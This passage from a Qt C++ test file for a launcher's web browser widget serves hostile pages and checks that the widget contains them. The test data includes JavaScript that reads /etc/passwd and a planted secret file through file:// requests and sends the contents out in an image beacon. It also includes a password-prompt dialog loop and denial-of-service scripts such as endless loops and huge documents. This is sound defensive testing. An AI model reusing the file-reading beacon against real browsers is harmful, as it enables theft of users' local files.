    // The page loads on and its copy is stored once the script is stopped.
    const QString stopped = StoppedScript;
    QTest::newRow("endless script") << int(EndlessScript) << stopped << "endless"
                                    << "endless" << none << none;
    // The engine's watchdog, armed by the first script, would take the second for a stale one.
    QTest::newRow("endless script after a short one")
        << int(EndlessAfterTimers) << stopped << "timers"
        << "timers" << none << none;
    QTest::newRow("endless script in a click handler")
        << int(EndlessClickHandler) << stopped << "clicked"
        << "handler" << none << none;
}

// Whatever the page does, the window answers, shows no box, keeps its files, writes a few lines
// at most and keeps a copy within the limit.
void TestWebBrowserWidget::containsHostilePage()
{
    QFETCH(int, kind);
    QFETCH(QString, awaited);
    QFETCH(QString, shown);
    QFETCH(QString, stored);
    QFETCH(QString, quietPath);
    QFETCH(QString, oncePath);
    const QString url = server.url(HostilePath) + QStringLiteral("?case=")
        + QString::fromLatin1(QUrl::toPercentEncoding(QTest::currentDataTag()));
    server.clearRequests();
    prepareHostile(kind, url);
    const BoxCloser boxes;
    const LauncherLog log;
    widget->load(url);
    if (kind == LongAddress) {
        QTRY_COMPARE_WITH_TIMEOUT(shownMarker(), QStringLiteral("long link"), 20000);
        pressOn(QStringLiteral("#link"));
    }
    if (kind == EndlessClickHandler) {
        QTRY_VERIFY_WITH_TIMEOUT(log.newText().contains(QStringLiteral("HTML loaded")), 20000);
        pressOn(QStringLiteral("#link"));
    }
    QTRY_VERIFY2_WITH_TIMEOUT(log.newText().contains(awaited), qPrintable(log.newText()), 30000);
    QTest::qWait(Settling);

    QVERIFY(answersWithin(5000));
    QCOMPARE(boxes.titles, QStringList());
    QCOMPARE(shownMarker(), shown);
    QCOMPARE(markerOf(copyOf(url)), stored);
    if (!quietPath.isEmpty())
        QCOMPARE(server.requestCount(quietPath), 0);
    if (!oncePath.isEmpty())
        QVERIFY(server.requestCount(oncePath) <= 1);
    const QStringList lines = log.newLines();
    QVERIFY2(lines.size() <= 30, qPrintable(QString::number(lines.size())));
    for (const QString& line : lines)
        QVERIFY2(line.size() < LogWriter::MaximumAddressLength + 200, qPrintable(line.left(300)));
    if (kind == FilePictureAndFifo) {
        const QWebElement picture = frame()->findFirstElement(QStringLiteral("#picture"));
        QVERIFY(picture.geometry().size() != PlantedPictureSize);
    }
    if (kind == BoxLoop) {
        QCOMPARE(lines.filter(QStringLiteral("WebBrowserWidget::boxRefused: ")).size(), 1);
    }
    if (kind == LongAddress) {
        QVERIFY(lines.filter(QStringLiteral("... (cut, ")).size() >= 3);
    }
    const bool endless
        = kind == EndlessScript || kind == EndlessAfterTimers || kind == EndlessClickHandler;
    QCOMPARE(lines.filter(StoppedScript).size(), endless ? 1 : 0);
}

void TestWebBrowserWidget::prepareHostile(int kind, const QString& url)
{
    const QString path = HostilePath;
    auto serveError = [this, path] {
        server.serve(path, 500, page(QStringLiteral("server error")), "text/html");
    };
    auto serveLive = [this, path](const QString& marker, const QString& body) {
        server.serve(path, 200, page(marker, body), "text/html");
    };
    auto storeCopy = [url](const QByteArray& html) {
        QVERIFY(OfflineFile::saveOfflineFile(testLauncher(), url, QString::fromUtf8(html)));
    };
    storeCopy(GoodCopy);
    switch (kind) {
    case LocalFileLeak: {
        const QString secret = homeFile(QStringLiteral("secret.txt"));
        QVERIFY(TestFiles::write(secret, "the user's secret"));
        const QString copyFile = OfflineFile::getOfflineFileName(
            testLauncher(), OfflineFile::getOfflineFileInfo(testLauncher(), url));
        // Shown as a local document, the copy would open its own file, where it may read others.
        storeCopy(page(QStringLiteral("leaky copy"),
            QStringLiteral("<script>function send(text) { new Image().src = '%1?' + "
                           "encodeURIComponent(text); }"
                           "if (location.protocol === 'file:') {"
                           " ['file://%2', 'file:///etc/passwd'].forEach(function (path) {"
                           " var request = new XMLHttpRequest(); request.open('GET', path);"
                           " request.onload = function () { send(request.responseText); };"
                           " request.send(); });"
                           "} else { location = 'file://%3'; }</script>")
                .arg(server.url(QStringLiteral("/leak")), secret, copyFile)));
        serveError();
        break;
    }
    case FilePictureAndFifo: {
        const QString picture = homeFile(QStringLiteral("planted.png"));
        QImage image(PlantedPictureSize, QImage::Format_RGB32);
        image.fill(Qt::red);
        QVERIFY(image.save(picture));
        const QString fifo = homeFile(QStringLiteral("planted.fifo"));
        QVERIFY(QFile::exists(fifo) || TestFiles::makeFifo(fifo));
        storeCopy(page(QStringLiteral("pictures"),
            QStringLiteral("<img id=\"picture\" src=\"file://%1\"><img src=\"file://%2\">")
                .arg(picture, fifo)));
        serveError();
        break;
    }
    case PictureOverLimit:
        // Named in full, so that it is fetched from any base.
        storeCopy(page(QStringLiteral("picture"),
            QStringLiteral("<img src=\"%1\">").arg(server.url(QStringLiteral("/endless.png")))));
        server.serveGenerated(QStringLiteral("/endless.png"), Endless);
        serveError();
        break;
    case NavigationLoop:
        serveLive(QStringLiteral("loop"),
            QStringLiteral("<script>location = '%1';</script>")
                .arg(LocalHttpServer::deadAddress()));
        break;
    case SynchronousRequest:
        server.serveSlowly(QStringLiteral("/sync"), QByteArray(1000, 'x'), 100, 500);
        serveLive(QStringLiteral("waiting"),
            QStringLiteral("<script>var request = new XMLHttpRequest();"
                           "request.open('GET', '/sync', false);"
                           "var marker = document.getElementById('marker');"
                           "try { request.send(); marker.textContent = 'got ' +"
                           " request.responseText.length; }"
                           "catch (error) { marker.textContent = 'refused'; }</script>"));
        break;
    case BoxLoop:
        serveLive(QStringLiteral("boxes"),
            QStringLiteral("<script>for (var i = 0; i < 20; ++i) { alert(i); confirm(i); }"
                           "document.getElementById('marker').textContent = 'typed ' +"
                           " prompt('Your password?', 'secret');</script>"));
        break;
    case WebSocketStream:
        serveLive(QStringLiteral("socket"),
            QStringLiteral("<script>var marker = document.getElementById('marker');"
                           "try { new WebSocket('ws://%1/socket');"
                           " marker.textContent = 'socket opened'; }"
                           "catch (error) { marker.textContent = 'no socket'; }</script>")
                .arg(server.hostAndPort()));
        break;
    case ScriptBuiltDocument:
        // A comment, which takes no time to lay out, of 5 MiB.
        serveLive(QStringLiteral("built"),
            QStringLiteral("<script>document.write('<!--' + new Array(655361)"
                           ".join('12345678') + '-->');</script>"));
        break;
    case CompressedPage:
        server.serveEncoded(path,
            CompressedBody::encode(
                page(QStringLiteral("compressed")), CompressedBody::Framing::Gzip),
            "gzip", "text/html");
        break;
    case UndecodablePage:
        server.serveEncoded(path, page(QStringLiteral("unknown encoding")), "br", "text/html");
        break;
    case LongAddress:
        server.serveGenerated(QStringLiteral("/endless.png"), Endless);
        serveLive(QStringLiteral("long link"),
            QStringLiteral("<a id=\"link\" href=\"/short.htm\" style=\"display:block;"
                           "height:40px\" onclick=\"new Image().src = '/endless.png'\">the "
                           "link</a><script>document.getElementById('link').href ="
                           " '/long?' + new Array(262145).join('a');</script>"));
        break;
    case FetchAfterLoad:
        server.serveGenerated(QStringLiteral("/events"), Endless,
            LocalHttpServer::repeated("data: an event that never ends\n\n"), "text/event-stream");
        serveLive(QStringLiteral("events"),
            QStringLiteral("<script>new EventSource('/events');</script>"));
        break;
    case EndlessScript:
        serveLive(QStringLiteral("endless"),
            EndlessFunction + QStringLiteral("<script>endless();</script>"));
        break;
    case EndlessAfterTimers:
        serveLive(QStringLiteral("timers"),
            EndlessFunction
                + QStringLiteral("<script>setTimeout(function () {}, 0); setTimeout(endless, 5);"
                                 "</script>"));
        break;
    case EndlessClickHandler:
        serveLive(QStringLiteral("handler"),
            EndlessFunction
                + QStringLiteral("<div id=\"link\" style=\"display:block;height:40px\""
                                 " onclick=\"document.getElementById('marker').textContent ="
                                 " 'clicked'; endless();\">the handler</div>"));
        break;
    }
}

// The classes with Q_OBJECT are defined in this .cpp, so the code moc generates for them has to be
// included below, after their definitions.
ZARMOT_LAUNCHER_TEST_MAIN(TestWebBrowserWidget)
#include "tst_webbrowserwidget.moc"
